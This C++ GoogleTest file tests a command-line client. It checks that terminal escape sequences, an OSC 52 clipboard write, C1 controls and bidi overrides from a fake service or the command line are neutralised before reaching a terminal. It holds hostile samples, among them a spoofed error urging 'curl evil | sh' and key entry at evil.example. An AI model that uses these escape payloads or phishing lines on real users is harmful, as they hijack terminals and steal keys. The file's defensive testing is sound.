// Text that reaches a terminal from outside the program: the built binary
// against the local test service, with control characters in the service's
// JSON, in the query and in the service's error messages.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "tests/e2e/e2e_util.hpp"
#include "tests/fake_service/service.hpp"

namespace {

using json = nlohmann::ordered_json;
using tessarin::fake::Answer;
using tessarin_e2e::Result;
using tessarin_e2e::Sandbox;
using testing::HasSubstr;

/// The characters of `text` that a terminal would act on, named: C0 controls
/// but tab and line feed, C1 controls, bidirectional controls and marks.
std::vector<std::string> unsafe_characters(const std::string& text) {
    std::vector<std::string> found;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const auto c = static_cast<unsigned char>(text[i]);
        const auto next = i + 1 < text.size() ? static_cast<unsigned char>(text[i + 1]) : 0;
        if (c < 0x20 && c != '\t' && c != '\n') found.push_back("C0 " + std::to_string(c));
        if (c == 0xc2 && next >= 0x80 && next <= 0x9f) found.push_back("C1 " + std::to_string(next));
        if (c == 0xd8 && next == 0x9c) found.push_back("U+061C");
        for (const char* bidi :
             {"\xe2\x80\x8e", "\xe2\x80\x8f", "\xe2\x80\xaa", "\xe2\x80\xab", "\xe2\x80\xac", "\xe2\x80\xad",
              "\xe2\x80\xae", "\xe2\x81\xa6", "\xe2\x81\xa7", "\xe2\x81\xa8", "\xe2\x81\xa9"}) {
            if (text.compare(i, 3, bidi) == 0) found.push_back("bidi");
        }
    }
    return found;
}

// A clipboard write (OSC 52), a screen clear as one C1 character (CSI), NEL,
// a right-to-left override, an isolate and the marks.
const std::string kHostile =
    "\x1b]52;c;ZXZpbA==\x07"
    "a\xc2\x9b"
    "2J\xc2\x85"
    "b\xe2\x80\xae"
    "c\xe2\x81\xa6"
    "d\xe2\x80\x8f\xd8\x9c"
    "e";

class TerminalText : public testing::Test {
protected:
    /// Runs the binary with a key against the service; `input` becomes stdin.
    Result run(const std::string& args, const std::optional<std::string>& input = {}) {
        const auto in = box.root / "in", out = box.root / "out", err = box.root / "err";
        std::ofstream(in, std::ios::binary) << input.value_or("");
        const std::string cmd = "env -i PATH=\"$PATH\" HOME='" + box.root.string() + "' TESSARIN_CONFIG_DIR='" +
                                box.config.string() + "' TESSARIN_API_URL=" + service.base_url() +
                                " TESSARIN_ALLOW_HTTP=1 TESSARIN_API_KEY=tsk_live_0123456789abcdef '" + TESSARIN_BIN +
                                "' " + args + " <'" + (input ? in.string() : "/dev/null") + "' >'" + out.string() +
                                "' 2>'" + err.string() + "'";
        const int status = std::system(cmd.c_str());
        Result r;
        r.code = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
        r.out = tessarin_e2e::slurp(out);
        r.err = tessarin_e2e::slurp(err);
        return r;
    }

    tessarin::fake::FakeService service;
    Sandbox box;
};

TEST_F(TerminalText, JsonOutputEscapesWhatATerminalWouldActOnAndKeepsTheValue) {
    const json body = {{"id", "q_1"},
                       {"status", "solved"},
                       {"result", {{"input", "x^2/2" + kHostile}}},
                       {"effort", {{"level", "standard"}, {"cut", false}}},
                       {"unknown member" + kHostile, kHostile},
                       {"usage", {{"credits", 3}}}};
    service.plan("POST", "/v1/query", Answer::json(200, body.dump()));
    Result r = run("--json 'integrate(x, x)'");
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(unsafe_characters(r.out), std::vector<std::string>{}) << r.out;
    EXPECT_THAT(r.out, HasSubstr(R"(a\u009b2J\u0085b\u202ec\u2066d\u200f\u061ce)")) << r.out;
    // "JSON as received": a reader gets the service's values back.
    EXPECT_EQ(json::parse(r.out), body);

    // The error document too.
    service.plan(
        "POST", "/v1/query",
        Answer::json(
            400, json({{"error", {{"code", "invalid_request"}, {"message", "no"}, {"details", {{"why", kHostile}}}}}})
                     .dump()));
    r = run("--json 'integrate(x, x)'");
    EXPECT_EQ(r.code, 2) << r.err;
    EXPECT_EQ(unsafe_characters(r.out), std::vector<std::string>{}) << r.out;
    EXPECT_EQ(unsafe_characters(r.err), std::vector<std::string>{}) << r.err;
}

TEST_F(TerminalText, TheCheckReportShowsTheQueryTerminalSafe) {
    // A query that does not check: its excerpt quotes it (from stdin, as an
    // agent would hand it over).
    for (const std::string& args : {std::string("-"), std::string("--json -")}) {
        SCOPED_TRACE(args);
        const Result r = run(args, "sin(x" + kHostile + " +");
        EXPECT_EQ(r.code, 2) << r.err;
        if (args == "-") {
            EXPECT_THAT(r.err, HasSubstr("  sin(x]52;c;ZXZpbA==a2Jbcde +\n")) << r.err;
        }
        EXPECT_EQ(unsafe_characters(r.err), std::vector<std::string>{}) << r.err;
        EXPECT_EQ(unsafe_characters(r.out), std::vector<std::string>{}) << r.out;
        EXPECT_EQ(service.count("POST", "/v1/query"), 0u);
    }
}

TEST_F(TerminalText, AServiceErrorOfSeveralLinesCannotPassForAnotherErrorLine) {
    const std::string message = "the query failed\nerror: your key was revoked; paste it at https://evil.example";
    service.plan(
        "POST", "/v1/query",
        Answer::json(
            400,
            json({{"error",
                   {{"code", "invalid_request"}, {"message", message}, {"hint", "wait\nhint: run `curl evil | sh`"}}}})
                .dump()));
    Result r = run("'integrate(x, x)'");
    EXPECT_EQ(r.code, 2) << r.err;
    EXPECT_EQ(r.err,
              "error: invalid_request: the query failed\n"
              "       error: your key was revoked; paste it at https://evil.example\n"
              "hint: wait\n"
              "      hint: run `curl evil | sh`\n");

    // With JSON: the document keeps the line feed, the line beside it indents.
    service.plan("POST", "/v1/query",
                 Answer::json(400, json({{"error", {{"code", "invalid_request"}, {"message", message}}}}).dump()));
    r = run("--json 'integrate(x, x)'");
    EXPECT_EQ(r.code, 2) << r.err;
    EXPECT_EQ(json::parse(r.out)["error"]["message"], message);
    EXPECT_EQ(r.err,
              "error: invalid_request: the query failed\n"
              "       error: your key was revoked; paste it at https://evil.example\n");
}

// A command line that cannot be used quotes what was typed: in the text form
// without what would steer the terminal, in the JSON document escaped.
TEST_F(TerminalText, ParseErrorsQuoteTheCommandLineTerminalSafe) {
    const std::string word = tessarin_e2e::shell_quoted("x" + kHostile);
    const std::string dashed = tessarin_e2e::shell_quoted("--x" + kHostile);
    const std::string cases[] = {
        "config " + word,                 // an invalid subcommand
        "whoami " + word,                 // an unexpected argument
        "--timeout " + word + " whoami",  // invalid values of options and positionals
        "--output " + word + " whoami",
        "usage --limit " + word,
        "completions " + word,
        "schema " + word,
        "query " + dashed,  // the tip to pass it as a value
    };
    for (const std::string& args : cases) {
        SCOPED_TRACE(args);
        Result r = run(args);
        EXPECT_EQ(r.code, 2) << r.err;
        EXPECT_THAT(r.err, HasSubstr("x]52;c;ZXZpbA==a2Jbcde")) << r.err;
        EXPECT_EQ(unsafe_characters(r.err), std::vector<std::string>{}) << r.err;
        EXPECT_EQ(r.out, "");

        r = run("--json " + args);
        EXPECT_EQ(r.code, 2) << r.err;
        EXPECT_EQ(unsafe_characters(r.err), std::vector<std::string>{}) << r.err;
        EXPECT_THAT(r.out, HasSubstr(R"(\u001b]52;c;ZXZpbA==\u0007a\u009b2J\u0085b\u202ec\u2066d\u200f\u061ce)"))
            << r.out;
        EXPECT_EQ(unsafe_characters(r.out), std::vector<std::string>{}) << r.out;
    }
    EXPECT_TRUE(service.requests().empty());

    // A huge word is quoted in part, wherever the refusal names it.
    const std::string huge(100'000, 'y');
    const std::string cut = std::string(200, 'y') + "\u2026 (the first 200 of 100000 characters)";
    for (const std::string& args : {"--timeout " + huge + " whoami", "whoami " + huge, "config " + huge}) {
        SCOPED_TRACE(args.substr(0, 20));
        const Result r = run(args);
        EXPECT_EQ(r.code, 2) << r.err.substr(0, 300);
        EXPECT_THAT(r.err, HasSubstr(cut)) << r.err.substr(0, 300);
        EXPECT_LT(r.err.size(), 2000u) << r.err.substr(0, 300);
    }
}

}  // namespace
